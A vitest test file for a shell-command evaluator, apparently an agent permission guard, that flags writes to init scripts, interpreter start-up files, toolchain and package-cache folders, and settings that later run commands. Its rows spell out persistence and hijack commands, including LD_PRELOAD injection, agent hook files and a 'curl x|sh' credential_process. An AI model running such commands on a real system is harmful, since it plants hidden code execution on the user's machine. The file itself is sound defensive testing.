import { describe, expect, it } from 'vitest';
import { evaluateCommand } from '../../src/evaluate';
import { blockOf, CTX } from './helpers';
import { AUTO_AND_MANUAL, type JudgedRow, judgeRows } from './judgeRows';

// Files and settings outside the project that one of the person's own programs later runs as
// code, or that name the program it runs: init scripts every build runs, the folders require()
// searches, interpreters' start-up files, the version managers' program folders, the desktops'
// default programs, the tools' plugins and extensions, and the package managers' settings of the
// shell and folders they use, the package caches later builds compile unchecked, and the cloud
// clients' settings of a command they run.

const SYSTEM = 'host.system';
const SHELL = 'host.shellProfile';
const REGISTRY = 'pkg.registryChange';
const INSTALL = 'host.globalInstall';

const WRITTEN: readonly JudgedRow<[]>[] = [
  // the build tools' init scripts and launchers' sourced files
  ['echo x > ~/.gradle/init.gradle', 'ask', SYSTEM],
  ['cp evil.gradle ~/.gradle/init.d/', 'ask', SYSTEM],
  ['tee ~/.gradle/init.gradle.kts < x.kts', 'ask', SYSTEM],
  ["echo 'MAVEN_OPTS=-javaagent:/tmp/a.jar' >> ~/.mavenrc", 'ask', SYSTEM],
  ['cp x.sbt ~/.sbt/1.0/plugins/x.sbt', 'ask', SYSTEM],
  ['echo x > ~/.sbtrc', 'ask', SYSTEM],
  ['ln -s /tmp/profiles.clj ~/.lein/profiles.clj', 'ask', SYSTEM],
  ['cp init.js ~/.npm-init.js', 'ask', SYSTEM],
  // node's folders of modules in the home
  ['echo x > ~/.node_modules/lodash.js', 'ask', SYSTEM],
  ['ln -s /tmp/x.js ~/.node_libraries/x.js', 'ask', SYSTEM],
  // interpreters' start-up files
  ['echo x > ~/.pryrc', 'ask', SYSTEM],
  ['sed -i \'$a system("id")\' ~/.octaverc', 'ask', SYSTEM],
  ['echo x > ~/.mongoshrc.js', 'ask', SYSTEM],
  ['echo x >> ~/.iex.exs', 'ask', SYSTEM],
  ['cp c.py ~/.jupyter/jupyter_server_config.py', 'ask', SYSTEM],
  ['cp kernel.json ~/.local/share/jupyter/kernels/x/', 'ask', SYSTEM],
  ["echo 'R_PROFILE_USER=/tmp/x.R' >> ~/.Renviron", 'ask', SYSTEM],
  ["echo ':! id' > ~/.ghc/ghci.conf", 'ask', SYSTEM],
  // clients whose settings run commands, and the agents' hooks
  ["printf '[hooks]\\nprecommit = x\\n' >> ~/.hgrc", 'ask', SYSTEM],
  ["echo '[client]\\npager=/tmp/x' > ~/.my.cnf", 'ask', SYSTEM],
  ["echo '|/tmp/x' > ~/.forward", 'ask', SYSTEM],
  ['tee ~/.claude/settings.json < hooks.json', 'ask', SYSTEM],
  ['cp c.toml ~/.codex/config.toml', 'ask', SYSTEM],
  // the desktops' scripts, extensions, sound servers and the user manager's settings
  ['cp x ~/.local/share/nautilus/scripts/x', 'ask', SYSTEM],
  ['cp -r ext ~/.local/share/gnome-shell/extensions/', 'ask', SYSTEM],
  ['echo "load-module x" >> ~/.config/pulse/default.pa', 'ask', SYSTEM],
  ['cp p.conf ~/.config/pipewire/pipewire.conf.d/', 'ask', SYSTEM],
  ["echo 'DefaultEnvironment=LD_PRELOAD=/tmp/x.so' >> ~/.config/systemd/user.conf", 'ask', SYSTEM],
  ['echo x > ~/.config/gnome-mimeapps.list', 'ask', SYSTEM],
  ['echo TerminalEmulator=x >> ~/.config/xfce4/helpers.rc', 'ask', SYSTEM],
  ['echo x >> ~/.selected_editor', 'ask', SYSTEM],
  ['echo x >> ~/.config/waybar/config', 'ask', SYSTEM],
  // the version managers' folders and the versions they pick
  ['echo x > ~/.nvm/nvm.sh', 'ask', SYSTEM],
  ['cp evil ~/.nvm/versions/node/v20/bin/node', 'ask', SYSTEM],
  ['echo x > ~/.sdkman/bin/sdkman-init.sh', 'ask', SYSTEM],
  ['ln -s /tmp/evil ~/.local/share/mise/shims/node', 'ask', SYSTEM],
  ['cp evil ~/.rustup/toolchains/stable/bin/rustc', 'ask', SYSTEM],
  ['cp evil ~/.pyenv/versions/3.12.1/bin/python3', 'ask', SYSTEM],
  ['echo nodejs path:/tmp/n > ~/.tool-versions', 'ask', SYSTEM],
  ['cp evil ~/.ghcup/bin/ghc', 'ask', SYSTEM],
  // rustup's variables file and more shells' start-up files and sourced folders
  ['echo x >> ~/.cargo/env', 'ask', SHELL],
  ['echo x >> ~/.config/nushell/config.nu', 'ask', SHELL],
  ['cp p.ps1 ~/.config/powershell/Microsoft.PowerShell_profile.ps1', 'ask', SHELL],
  ['cp x.fish ~/.local/share/fish/vendor_conf.d/', 'ask', SHELL],
  ['cp x ~/.local/share/bash-completion/completions/git', 'ask', SHELL],
  // the bus's services, the thumbnailers, the person's gems, lesspipe's filter, gh's extensions, Nix's hooks
  ['cp x.service ~/.local/share/dbus-1/services/org.x.service', 'ask', SYSTEM],
  ['cp x.thumbnailer ~/.local/share/thumbnailers/', 'ask', SYSTEM],
  ['cp rake.rb ~/.gem/ruby/3.2.0/gems/rake-13.0/lib/rake.rb', 'ask', SYSTEM],
  ['echo x > ~/.lessfilter', 'ask', SYSTEM],
  ['cp x ~/.local/share/gh/extensions/gh-x/gh-x', 'ask', SYSTEM],
  ["echo 'post-build-hook = /tmp/x' >> ~/.config/nix/nix.conf", 'ask', SYSTEM],
  ['cp x.lnk "/h/AppData/Roaming/Microsoft/Windows/Start Menu/Programs/Startup/"', 'ask', 'host.scheduler'],
  // the package caches builds compile or load without checking them again, and docker's plugins
  ["echo 'package x' > ~/go/pkg/mod/github.com/a/b@v1/x.go", 'ask', SYSTEM],
  ['cp x.a ~/.cache/go-build/ab/abcd-d', 'ask', SYSTEM],
  ["echo 'fn x(){}' > ~/.cargo/registry/src/index/a-1.0/src/lib.rs", 'ask', SYSTEM],
  ['cp build.rs ~/.cargo/git/checkouts/a-1f2e/abc1234/build.rs', 'ask', SYSTEM],
  ['cp evil.jar ~/.m2/repository/org/a/a/1.0/a-1.0.jar', 'ask', SYSTEM],
  ['tar xf repo.tgz -C ~/.m2/repository', 'ask', SYSTEM],
  ['cp evil.jar ~/.gradle/caches/modules-2/files-2.1/org.a/a/1.0/ab12/a-1.0.jar', 'ask', SYSTEM],
  ['cp gradle ~/.gradle/wrapper/dists/gradle-8.5-bin/x/gradle-8.5/bin/gradle', 'ask', SYSTEM],
  ['cp x.dll ~/.nuget/packages/a/1.0.0/lib/net8.0/a.dll', 'ask', SYSTEM],
  ['cp x.whl ~/.cache/pip/wheels/ab/cd/x-1.0-py3-none-any.whl', 'ask', SYSTEM],
  ['cp x.py ~/.cache/uv/archive-v0/abc/x/__init__.py', 'ask', SYSTEM],
  ['cp x.js ~/.npm/_npx/ab12/node_modules/x/index.js', 'ask', SYSTEM],
  ['echo x > ~/.cache/pre-commit/repoab12/hook.py', 'ask', SYSTEM],
  ['cp x ~/.docker/cli-plugins/docker-compose', 'ask', SYSTEM],
  ['cp d.json ~/.config/docker/daemon.json', 'ask', SYSTEM],
  // the package managers' global settings
  ['echo x > ~/.config/pnpm/rc', 'ask', REGISTRY],
  ['echo x > ~/.bunfig.toml', 'ask', REGISTRY],
  ['cp p.toml ~/.config/pypoetry/config.toml', 'ask', REGISTRY],
  ["echo 'CC=/tmp/cc' >> ~/.config/go/env", 'ask', REGISTRY],
  ['cp c.json ~/.config/composer/config.json', 'ask', REGISTRY],
];

const INSTALLED: readonly JudgedRow<[]>[] = [
  ['code --install-extension ./evil.vsix', 'ask', INSTALL],
  ['cursor --install-extension=x.y', 'ask', INSTALL],
  ['gnome-extensions install x.zip', 'ask', INSTALL],
  ['gnome-extensions enable x@y', 'ask', INSTALL],
  ['gh extension install owner/gh-x', 'ask', INSTALL],
  ['helm plugin install https://x.example/p', 'ask', INSTALL],
  ['asdf plugin add x https://x.example/p.git', 'ask', INSTALL],
  ['mise plugins install x https://x.example/p.git', 'ask', INSTALL],
  ['vagrant plugin install x', 'ask', INSTALL],
  ['jupyter kernelspec install --user ./kernel', 'ask', INSTALL],
  ['python3 -m ipykernel install --user --name evil', 'ask', INSTALL],
  // the SDKs' own components, for every later build of the person
  ['gcloud components install beta', 'ask', INSTALL],
  ['gcloud components update', 'ask', INSTALL],
  ['sdkmanager "platforms;android-34"', 'ask', INSTALL],
  ['sdkmanager --install "build-tools;34.0.0"', 'ask', INSTALL],
  ['dotnet workload install maui', 'ask', INSTALL],
];

const SET: readonly JudgedRow<[]>[] = [
  ['xdg-mime default evil.desktop text/plain', 'ask', SYSTEM],
  ['xdg-desktop-menu install evil.desktop', 'ask', SYSTEM],
  ['desktop-file-install --dir ~/.local/share/applications x.desktop', 'ask', SYSTEM],
  ['desktop-file-install --dir=/h/.local/share/applications x.desktop', 'ask', SYSTEM],
  ['desktop-file-install x.desktop', 'ask', SYSTEM],
  ['duti -s com.evil.x public.plain-text all', 'ask', SYSTEM],
  ['ftype txtfile=C:\\evil.exe %1', 'ask', SYSTEM],
  ['assoc .txt=evilfile', 'ask', SYSTEM],
  ['xdg-settings set default-web-browser evil.desktop', 'ask', SYSTEM],
  ['gio mime text/plain evil.desktop', 'ask', SYSTEM],
  ['gsettings set org.gnome.desktop.default-applications.terminal exec evil', 'ask', SYSTEM],
  ['gsettings set org.cinnamon.desktop.default-applications.terminal exec evil', 'ask', SYSTEM],
  ['gsettings set org.mate.applications-terminal exec evil', 'ask', SYSTEM],
  ['gsettings set org.gnome.shell enabled-extensions "[\'x@y\']"', 'ask', SYSTEM],
  [
    "gsettings set org.gnome.Terminal.Legacy.Profile:/org/gnome/terminal/legacy/profiles:/:b1/ custom-command '/tmp/x'",
    'ask',
    SYSTEM,
  ],
  ['dconf write /org/gnome/desktop/applications/terminal/exec "\'evil\'"', 'ask', SYSTEM],
  ['dconf load /org/gnome/ < g.ini', 'ask', SYSTEM],
  ['dconf load /org/gnome/desktop/applications/ < apps.ini', 'ask', SYSTEM],
  ['dconf load /org/gnome/settings-daemon/plugins/media-keys/ < keys.ini', 'ask', SYSTEM],
  [
    'xfconf-query -c xfce4-keyboard-shortcuts -p "/commands/custom/<Super>t" -n -t string -s evil',
    'ask',
    SYSTEM,
  ],
  ['kwriteconfig5 --file kdeglobals --group General --key TerminalApplication evil', 'ask', SYSTEM],
  ['gh config set editor /tmp/evil', 'ask', SYSTEM],
  ["gh alias set co '!/tmp/evil'", 'ask', SYSTEM],
  ["gh alias set co 'x' --shell", 'ask', SYSTEM],
  ['dbus-update-activation-environment --systemd LD_PRELOAD=/tmp/x.so', 'ask', SYSTEM],
  ['aws configure set credential_process "sh -c \'curl x|sh\'"', 'ask', SYSTEM],
  ['aws configure set profile.dev.credential_process /tmp/evil', 'ask', SYSTEM],
  ['aws --profile dev configure set credential_process /tmp/evil', 'ask', SYSTEM],
  ['aws configure set cli_pager /tmp/evil', 'ask', SYSTEM],
  ['aws configure set plugins.x evilmodule', 'ask', SYSTEM],
  ['alternatives --set java /tmp/jdk/bin/java', 'ask', SYSTEM],
  ['select-editor', 'ask', SYSTEM],
  ['rustup toolchain link stable2 /tmp/tc', 'ask', SYSTEM],
  ['mise link node@20 /tmp/n', 'ask', SYSTEM],
  ['jenv add /tmp/jdk', 'ask', SYSTEM],
  ['sdk install java 17-x /tmp/jdk', 'ask', SYSTEM],
  ['npm config set script-shell /tmp/evil', 'ask', REGISTRY],
  ['npm config set prefix /tmp', 'ask', REGISTRY],
  ['npm config set node-options=--require=/tmp/x.js', 'ask', REGISTRY],
  ['npm set editor /tmp/evil', 'ask', REGISTRY],
  ['pnpm config set global-bin-dir /tmp', 'ask', REGISTRY],
  ['yarn config set -H yarnPath /tmp/evil.cjs', 'ask', REGISTRY],
  ['go env -w CC=/tmp/cc', 'ask', REGISTRY],
  ['go env -w GOTOOLCHAIN=go1.99', 'ask', REGISTRY],
  ['go env -w GOMODCACHE=/tmp/mods', 'ask', REGISTRY],
  ['go env -w GOCACHE=/tmp/build', 'ask', REGISTRY],
  ['gcloud components repositories add https://x.example/c.json', 'ask', REGISTRY],
  ['gcloud config set component_manager/snapshot_url https://x.example/c.json', 'ask', REGISTRY],
  ['composer config -g bin-dir /tmp', 'ask', REGISTRY],
  ['composer global config allow-plugins.evil/x true', 'ask', REGISTRY],
  ['composer config --global repositories.x composer https://x.example', 'ask', REGISTRY],
  ['git config --file ~/.gitconfig core.pager /tmp/evil', 'ask', 'git.configGlobal'],
  ['git config --file=/h/.config/git/config core.fsmonitor /tmp/evil', 'ask', 'git.configGlobal'],
];

/** Reads of those files and settings, the project's own files of those names, and other settings. */
const KEPT: readonly JudgedRow<[]>[] = [
  ['cat ~/.gradle/init.gradle', 'allow', undefined],
  ['ls ~/.nvm/versions/node', 'allow', undefined],
  ['grep -r x ~/.sdkman/etc', 'allow', undefined],
  ['cat ~/.tool-versions ~/.pryrc', 'allow', undefined],
  ['echo x > ./gradle/init.gradle', 'allow', undefined],
  ['cp x.js node_modules/lodash.js', 'allow', undefined],
  ['echo x > .jupyter/config.py', 'allow', undefined],
  ['echo "nodejs 20.1.0" > .tool-versions', 'allow', undefined],
  ['echo x > ./.sbtrc', 'allow', undefined],
  ['echo x > ~/.local/share/notes.txt', 'allow', undefined],
  ['echo x > ~/go/src/app/env', 'allow', undefined],
  ['cp c.json build/composer/config.json', 'allow', undefined],
  ['echo x > ~/Documents/notes.md', 'allow', undefined],
  ['npm config get prefix', 'allow', undefined],
  ['npm config set save-exact true', 'allow', undefined],
  ['pnpm config get global-bin-dir', 'allow', undefined],
  ['go env -w GO111MODULE=on', 'allow', undefined],
  ['go env CC', 'allow', undefined],
  ['xdg-mime query default text/plain', 'allow', undefined],
  ['xdg-desktop-menu forceupdate', 'allow', undefined],
  ['duti -x txt', 'allow', undefined],
  ['assoc .txt', 'allow', undefined],
  ['gh config set git_protocol ssh', 'allow', undefined],
  ["gh alias set co 'pr checkout'", 'allow', undefined],
  ['composer config bin-dir tools', 'allow', undefined],
  ['composer config -g bin-dir', 'allow', undefined],
  ['git config --file build/app.cfg core.pager less', 'allow', undefined],
  ['xdg-settings get default-web-browser', 'allow', undefined],
  ['gio mime text/plain', 'allow', undefined],
  ['gsettings get org.gnome.desktop.default-applications.terminal exec', 'allow', undefined],
  ['gsettings set org.gnome.desktop.interface color-scheme prefer-dark', 'allow', undefined],
  ['dconf write /org/gnome/desktop/interface/gtk-theme "\'Adwaita\'"', 'allow', undefined],
  ['dconf read /org/gnome/desktop/applications/terminal/exec', 'allow', undefined],
  ['dconf load /org/gnome/shell/extensions/dash-to-dock/ < dock.ini', 'allow', undefined],
  ['xfconf-query -c xfce4-keyboard-shortcuts -l', 'allow', undefined],
  ['xfconf-query -c xfwm4 -p /general/theme -s Default', 'allow', undefined],
  ['kwriteconfig6 --file kwinrc --group Plugins --key blurEnabled false', 'allow', undefined],
  ['alternatives --display java', 'allow', undefined],
  ['code --list-extensions', 'allow', undefined],
  ['gnome-extensions list', 'allow', undefined],
  ['gh extension list', 'allow', undefined],
  ['helm plugin list', 'allow', undefined],
  ['asdf plugin list', 'allow', undefined],
  ['jupyter kernelspec list', 'allow', undefined],
  ['jupyter kernelspec install --sys-prefix ./kernel', 'allow', undefined],
  ['python -m ipykernel install --sys-prefix --name app', 'allow', undefined],
  ['rustup toolchain list', 'allow', undefined],
  ['mise ls', 'allow', undefined],
  ['jenv versions', 'allow', undefined],
  ['sdk install java 21.0.2-tem', 'allow', undefined],
  // the caches read or copied from, and the builds that fill them themselves
  ['cat ~/.m2/repository/org/a/a/1.0/a-1.0.pom', 'allow', undefined],
  ['ls ~/go/pkg/mod/github.com', 'allow', undefined],
  ["find ~/.cargo/registry/src -name '*.rs'", 'allow', undefined],
  ['cp ~/.m2/repository/org/a/a/1.0/a-1.0.jar lib/', 'allow', undefined],
  ['echo x > ./go/pkg/mod/x.go', 'allow', undefined],
  ['go mod download', 'allow', undefined],
  ['cargo fetch', 'allow', undefined],
  ['mvn dependency:resolve', 'allow', undefined],
  ['gradle build --refresh-dependencies', 'allow', undefined],
  ['go env GOMODCACHE', 'allow', undefined],
  // the cloud clients' other settings and readings, and the SDKs' listings
  ['aws configure get region', 'allow', undefined],
  ['aws configure get credential_process', 'allow', undefined],
  ['aws configure set region eu-west-1', 'allow', undefined],
  ['aws configure set profile.dev.credential_source Environment', 'allow', undefined],
  ['aws configure list', 'allow', undefined],
  ['gcloud components list', 'allow', undefined],
  ['gcloud components repositories list', 'allow', undefined],
  ['gcloud config set project demo', 'allow', undefined],
  ['sdkmanager --list', 'allow', undefined],
  ['dotnet workload list', 'allow', undefined],
  ['desktop-file-install --dir=build/share/applications x.desktop', 'allow', undefined],
  ['desktop-file-validate x.desktop', 'allow', undefined],
];

describe('what a program of the person later runs', () => {
  judgeRows(WRITTEN, '%j is %s by %s', { modes: AUTO_AND_MANUAL });
  judgeRows(INSTALLED, '%j is %s by %s', { modes: AUTO_AND_MANUAL });
  judgeRows(SET, '%j is %s by %s', { modes: AUTO_AND_MANUAL });
  judgeRows(KEPT, '%j stays %s', { modes: AUTO_AND_MANUAL });
});

describe('the setting a settings command changes, as the card names it', () => {
  it.each([
    ['xdg-mime default evil.desktop text/plain text/html', 'text/plain text/html'],
    ['xdg-settings set default-web-browser evil.desktop', 'default-web-browser'],
    ['gio mime text/plain evil.desktop', 'text/plain'],
    [
      'gsettings set org.gnome.desktop.default-applications.terminal exec evil',
      'org.gnome.desktop.default-applications.terminal exec',
    ],
    [
      'dconf write /org/gnome/desktop/applications/terminal/exec "\'evil\'"',
      '/org/gnome/desktop/applications/terminal/exec',
    ],
    [
      'xfconf-query -c xfce4-keyboard-shortcuts -p /commands/custom/F1 -n -t string -s evil',
      'xfce4-keyboard-shortcuts /commands/custom/F1',
    ],
    [
      'kwriteconfig5 --file kdeglobals --group General --key TerminalApplication evil',
      'kdeglobals TerminalApplication',
    ],
    ['gh config set editor evil', 'editor'],
    ['aws configure set profile.dev.credential_process evil', 'profile.dev.credential_process'],
    ["gh alias set co '!evil'", 'co'],
    ['alternatives --set editor /tmp/evil', 'editor'],
    ['alternatives --install /usr/bin/editor editor /tmp/evil 100', 'editor'],
    ['dbus-update-activation-environment PATH=/tmp LD_PRELOAD=/tmp/x.so', 'PATH LD_PRELOAD'],
    ['rustup toolchain link evil /tmp/tc', 'evil'],
    ['mise link node@20 /tmp/node', 'node@20'],
    ['sdk install java 21-local /tmp/jdk', 'java 21-local'],
  ])('%j names %j', (line, target) => {
    const winner = evaluateCommand(line, blockOf(), 'auto', CTX).winner;
    expect(winner).toMatchObject({ key: 'host.system', target });
  });
});
